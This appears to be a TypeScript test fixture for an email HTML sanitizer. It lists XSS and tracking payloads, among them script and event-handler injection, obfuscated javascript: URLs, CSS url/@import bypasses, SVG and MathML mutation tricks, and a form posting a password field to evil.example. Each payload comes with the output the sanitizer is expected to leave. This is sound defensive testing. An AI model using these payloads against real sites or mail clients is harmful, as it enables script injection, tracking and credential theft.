// Hostile bodies and what must be left of them once drawn. Every payload tries to set
// `window.__hit`, open a dialog, navigate or fetch from a host other than the page's.

export interface XssRow {
  name: string;
  html: string;
  /** In the drawn `.email` wrapper, compared in lower case. */
  contains?: string[];
  lacks: string[];
  /** Elements of the body to click or hover, by selector. */
  click?: string;
  hover?: string;
}

const hit = "window.__hit=1";
const urlAttributes = [
  "href",
  "src",
  "background",
  "poster",
  "xlink:href",
  "data",
  "cite",
  "longdesc",
];
const holders: Record<string, string> = {
  href: "a",
  src: "img",
  background: "table",
  poster: "div",
  "xlink:href": "a",
  data: "div",
  cite: "q",
  longdesc: "img",
};

/** One element per URL attribute, each carrying the value. */
function inEveryUrlAttribute(value: string): string {
  return urlAttributes
    .map((name) => {
      const tag = holders[name] as string;
      const text = tag === "img" ? "" : `${name}</${tag}>`;
      return `<${tag} class="u" ${name}="${value}">${text}`;
    })
    .join("");
}

const everyUrlAttribute = urlAttributes.map((name) => `${name}=`);

export const xssRows: XssRow[] = [
  {
    name: "scripts",
    html: `<script>${hit}</script><p>ok</p><script src="https://evil.example/x.js"></script><noscript><p>no</p></noscript>`,
    contains: ["<p>ok</p>"],
    lacks: ["script", "<p>no"],
  },
  {
    name: "handlers, any case",
    html: `<p OnClick="${hit}" id="h">click</p><img src="x" ONERROR="${hit}"><div oNmOuSeOvEr="${hit}">over</div><svg onload="${hit}"></svg><body onload="${hit}">`,
    lacks: ["on", "svg", "src="],
    contains: ['<p id="h">click</p>'],
    click: "#h",
    hover: "div",
  },
  {
    name: "javascript: in each URL attribute",
    html: inEveryUrlAttribute(`javascript:${hit}`),
    lacks: ["javascript", ...everyUrlAttribute],
    click: "a",
  },
  {
    name: "data:text/html in each URL attribute",
    html: inEveryUrlAttribute(`data:text/html,&lt;script&gt;${hit}&lt;/script&gt;`),
    lacks: ["data:", ...everyUrlAttribute],
    click: "a",
  },
  {
    name: "entity-split in each URL attribute",
    html: inEveryUrlAttribute(`jav&#x61;scr&#105;pt&colon;${hit}`),
    lacks: ["script", ...everyUrlAttribute],
    click: "a",
  },
  {
    name: "tab-split in each URL attribute",
    html: `${inEveryUrlAttribute(`java\tscript:${hit}`)}${inEveryUrlAttribute(`java&Tab;script:${hit}`)}${inEveryUrlAttribute(` \njavascript:${hit}`)}`,
    lacks: ["script", ...everyUrlAttribute],
    click: "a",
  },
  {
    name: "expression()",
    html: `<p style="width:expression(${hit})">e</p><style>p{width:expression(${hit})}</style>`,
    contains: [">e</p>"],
    lacks: ["expression", "__hit"],
  },
  {
    name: "url(http:)",
    html: `<p style="background:url(http://tracker.example/a.png)">a</p><style>b{background-image:url("http://tracker.example/b.png")}</style><b>b</b><img src="http://tracker.example/c.png">`,
    lacks: ["http:", "tracker"],
  },
  {
    name: "held url(https:)",
    html: `<p style="background:url(https://images.example/a.png)">a</p><style>b{background:url('https://images.example/b.png')}</style><b>b</b><img src="https://images.example/c.png"><table background="https://images.example/d.png"><tr><td>d</td></tr></table>`,
    lacks: ["https:", "images.example"],
  },
  {
    name: "u\\72l()",
    html: `<style>p{background:u\\72l(https://tracker.example/u.png)}</style><p style="background:u\\72l(https://tracker.example/v.png)">u</p>`,
    lacks: ["tracker", "72l"],
  },
  {
    name: "image-set()",
    html: `<style>p{background-image:image-set("https://tracker.example/i.png" 1x)}</style><p style="background-image:-webkit-image-set(url(https://tracker.example/j.png) 1x)">i</p>`,
    lacks: ["tracker", "image-set"],
  },
  {
    name: "@import",
    html: `<style>@import url(https://tracker.example/i.css); @\\69mport "https://tracker.example/j.css"; p{color:red}</style><p>i</p>`,
    contains: ["p{color:red}"],
    lacks: ["import", "tracker"],
  },
  {
    name: ":host",
    html: `<style>:host{position:fixed!important;inset:0!important;z-index:2147483647!important} :host(*){position:fixed!important} :host-context(body){position:fixed!important} p{color:red}</style><p>h</p>`,
    contains: ["p{color:red}"],
    lacks: ["host", "fixed"],
  },
  {
    name: "the </style> join",
    html: `<style>p{color:red}<@import a;/style><form action=https://evil.example/><input name=pw><img src=http://tracker.example/j.png onerror=${hit}></style><p>j</p>`,
    contains: ["<style>p{color:red}</style><p>j</p>"],
    lacks: ["<input", "<form", "<img", "tracker"],
  },
  {
    name: "SVG <use>",
    html: `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='x' onerror='${hit}'/&gt;&lt;/svg&gt;#x"></use></svg><p>s</p>`,
    contains: ["<p>s</p>"],
    lacks: ["svg", "use", "image"],
  },
  {
    name: "<foreignObject>",
    html: `<svg><foreignObject><img src="x" onerror="${hit}"><iframe srcdoc="&lt;script&gt;parent.__hit=1&lt;/script&gt;"></iframe></foreignObject></svg><p>f</p>`,
    contains: ["<p>f</p>"],
    lacks: ["svg", "foreignobject", "img", "iframe"],
  },
  {
    name: "MathML <mglyph><style>",
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`,
    lacks: ["math", "mglyph", "<img", "onerror"],
  },
  {
    name: "<form action>",
    html: `<form action="https://evil.example/steal" method="post"><p id="f">Text</p><input name="pw" value="x"><button>Go</button></form>`,
    contains: ['<p id="f">text</p>'],
    lacks: ["form", "action", "input", "button"],
    click: "#f",
  },
  {
    name: "formaction",
    html: `<button formaction="https://evil.example/">b</button><p formaction="https://evil.example/" id="p">p</p>`,
    contains: ['<p id="p">p</p>'],
    lacks: ["formaction", "button", "evil"],
    click: "#p",
  },
  {
    name: "<meta http-equiv=refresh>",
    html: `<html><head><meta http-equiv="refresh" content="0;url=https://evil.example/"></head><body><meta http-equiv="refresh" content="0;url=javascript:${hit}"><p>m</p></body></html>`,
    contains: ["<p>m</p>"],
    lacks: ["meta", "refresh"],
  },
  {
    name: "<base href>",
    html: `<base href="https://evil.example/"><base target="_top"><p>b</p><a name="n">n</a>`,
    contains: ["<p>b</p>"],
    lacks: ["base", "evil", "_top"],
    click: "a",
  },
  {
    name: "<iframe srcdoc>",
    html: `<iframe srcdoc="&lt;script&gt;parent.__hit=1&lt;/script&gt;"></iframe><frameset><frame src="https://evil.example/"></frameset><p>i</p>`,
    contains: ["<p>i</p>"],
    lacks: ["iframe", "srcdoc", "frame"],
  },
  {
    name: "<object>",
    html: `<object data="https://evil.example/x.swf"><param name="x" value="y"><embed src="https://evil.example/e.swf"></object><applet code="x"></applet><p>o</p>`,
    contains: ["<p>o</p>"],
    lacks: ["object", "embed", "applet", "evil"],
  },
  {
    name: "popover + interestfor",
    html: `<a interestfor="cover" id="i">hover me</a><button popovertarget="cover">open</button><p commandfor="cover" command="show-popover" id="c">c</p><div id="cover" popover="manual">covering</div>`,
    contains: ['<a id="i">hover me</a>', '<div id="cover"'],
    lacks: ["popover=", "popovertarget", "interestfor", "commandfor", "button"],
    hover: "#i",
    click: "#c",
  },
];
